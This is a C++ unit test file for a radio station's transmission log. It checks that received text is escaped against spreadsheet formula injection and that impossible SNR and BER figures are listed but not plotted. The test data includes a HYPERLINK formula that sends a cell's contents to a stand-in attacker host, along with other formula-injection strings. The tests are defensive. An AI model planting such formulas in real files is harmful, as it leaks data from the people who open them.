// The over log read back: text from the air written so that a spreadsheet
// takes it as text and read back as the caller sent it, and figures that
// no over can have listed but never plotted.
#include <gtest/gtest.h>

#include <cmath>
#include <cstdio>
#include <cstring>
#include <fstream>
#include <sstream>
#include <string>

#include "outputs/overhistory.h"
#include "outputs/overlog.h"
#include "fixture.h"
#include "outputs/overspage.h"

namespace {

std::string fileText(const std::string &path) {
    std::ifstream in(path);
    std::stringstream all;
    all << in.rdbuf();
    return all.str();
}

struct OverLog : StationFixture {
    std::string log = dir + "/overs.csv";
    OverLog() {
        snprintf(st.cfg.overLogFileName, sizeof st.cfg.overLogFileName, "%s", log.c_str());
        st.over.overStarted = 1800000000;
        st.over.overPasses = 50;
    }
};

TEST(OverLogText, FormulaTextsAreWrittenAsTextAndReadBackAsSent) {
    struct Case {
        const char *sent;      // the caller's text
        const char *field;     // the CSV field as written
        const char *readBack;  // the history's text
    } cases[] = {
        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"M17 click\")",
         "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"M17 click\"\")\"",
         "=HYPERLINK(\"http://evil.example/?\"&A1,\"M17 click\")"},
        {"+1+1", "\"'+1+1\"", "+1+1"},
        {"-2+3", "\"'-2+3\"", "-2+3"},
        {"@SUM(1)", "\"'@SUM(1)\"", "@SUM(1)"},
        // a tab or carriage return in front is left out, and what follows guarded
        {"\t=1+1", "\"'=1+1\"", "=1+1"},
        {"\r=1+1", "\"'=1+1\"", "=1+1"},
        // a text that begins with an apostrophe keeps it
        {"'=1+1", "\"''=1+1\"", "'=1+1"},
        {"'quoted'", "\"''quoted'\"", "'quoted'"},
        {"de G4ABC =1+1", "\"de G4ABC =1+1\"", "de G4ABC =1+1"},
        {"a, \"quoted\" text", "\"a, \"\"quoted\"\" text\"", "a, \"quoted\" text"},
        {"", "\"\"", ""},
    };
    for (const Case &c : cases) {
        OverLog f;
        TextChannel &text = f.st.modems.owner->text;
        snprintf(text.last, sizeof text.last, "%s", c.sent);
        // the callsign column too, for the texts that fit in it
        const bool callsignFits = strlen(c.sent) < callsignSize;
        snprintf(text.callsign, sizeof text.callsign, "%s", callsignFits ? c.sent : "");
        logOver(f.st, false);
        const std::string written = fileText(f.log);
        const std::string line = written.substr(written.find('\n') + 1);
        EXPECT_NE(line.find("," + std::string(c.field) + ","), std::string::npos) << line;
        if (callsignFits) {
            // the callsign column, between the recording's and the two SNR columns
            const std::string quoted = "," + std::string(c.field) + ",";
            EXPECT_NE(line.find(quoted, line.find(quoted) + 1), std::string::npos) << line;
        }
        snprintf(f.st.cfg.oversPageFileName, sizeof f.st.cfg.oversPageFileName, "%s/overs.html", f.dir.c_str());
        loadOverHistory(f.st);
        ASSERT_EQ(f.st.outputs.overs.size(), 1u) << c.sent;
        EXPECT_STREQ(f.st.outputs.overs[0].text, c.readBack);
        EXPECT_STREQ(f.st.outputs.overs[0].callsign, callsignFits ? c.readBack : "");
    }
}

TEST(OverLogText, RemovalMarksKeepTheGuardedText) {
    OverLog f;
    snprintf(f.st.modems.owner->text.last, sizeof f.st.modems.owner->text.last, "%s", "=1+1");
    f.st.over.haveRecording = 1;
    snprintf(f.st.recordings.recordingBase, sizeof f.st.recordings.recordingBase, "%s", "2027-01-15-08-00-00");
    logOver(f.st, false);
    markRemovedInOverLog(f.log.c_str(), {"2027-01-15-08-00-00"});
    const std::string written = fileText(f.log);
    EXPECT_NE(written.find(",\"'=1+1\",0,0,2027-01-15-08-00-00 (removed),"), std::string::npos) << written;
    loadOverHistory(f.st);
    ASSERT_EQ(f.st.outputs.overs.size(), 1u);
    EXPECT_STREQ(f.st.outputs.overs[0].text, "=1+1");
    EXPECT_TRUE(f.st.outputs.overs[0].removed);
}

size_t count(const std::string &text, const std::string &what) {
    size_t n = 0;
    for (size_t at = text.find(what); at != std::string::npos; at = text.find(what, at + what.size())) n++;
    return n;
}

TEST(OverLogFigures, FiguresNoOverCanHaveAreListedButNotPlotted) {
    struct Case {
        const char *seconds, *snr, *ber;
        bool plotted, secondsKnown;
    } cases[] = {
        {"9.00", "8.0", "0.010", true, true},
        {"9.00", "-1e30", "0.010", false, true},
        {"9.00", "1e30", "0.010", false, true},
        {"9.00", "nan", "0.010", false, true},
        {"9.00", "-inf", "0.010", false, true},
        {"9.00", "inf", "0.010", false, true},
        {"9.00", "-100.5", "0.010", false, true},
        {"9.00", "", "0.010", false, true},
        {"9.00", "8dB", "0.010", false, true},
        {"9.00", "-99.0", "0.010", true, true},
        {"-1", "3.0", "0.010", true, false},
        {"1e30", "3.0", "1e30", true, false},
        {"nan", "3.0", "-0.5", true, false},
    };
    OverLog f;
    const time_t now = time(nullptr);
    {
        std::ofstream out(f.log);
        out << overLogHeader;
        int i = 0;
        for (const Case &c : cases) {
            char start[32];
            const time_t at = now - 3600 + 60 * i++;
            struct tm local {};
            localtime_r(&at, &local);
            strftime(start, sizeof start, "%F %T", &local);
            out << start << ",700D," << c.seconds << "," << c.snr << "," << c.ber << ",\"x\",0,0,,\"\"\n";
        }
    }
    loadOverHistory(f.st);
    ASSERT_EQ(f.st.outputs.overs.size(), sizeof cases / sizeof cases[0]) << "every line is kept";
    size_t plotted = 0;
    for (size_t i = 0; i < f.st.outputs.overs.size(); i++) {
        const OverRecord &r = f.st.outputs.overs[i];
        EXPECT_EQ(snrPlottable(r.snr), cases[i].plotted) << cases[i].snr;
        EXPECT_EQ(!std::isnan(r.seconds), cases[i].secondsKnown) << cases[i].seconds;
        if (cases[i].plotted) plotted++;
    }
    char *buf = nullptr;
    size_t len = 0;
    FILE *mem = open_memstream(&buf, &len);
    writeOversPage(mem, f.st, now);
    fclose(mem);
    const std::string page(buf, len);
    free(buf);
    EXPECT_EQ(count(page, "<circle class=\"unanswered\""), plotted);
    EXPECT_EQ(count(page, "<tr><td>"), f.st.outputs.overs.size());
    // the SNR axis spans the plotted overs only: -100 to 20 dB, a line every 5 dB
    EXPECT_EQ(count(page, "text-anchor=\"end\">"), 25u);
    // unknown figures, unitless: 8 SNRs, 3 lengths, 2 BERs
    EXPECT_EQ(count(page, "<td class=\"num\">?</td>"), 13u);
    EXPECT_LT(page.size(), 100000u);
}

}  // namespace
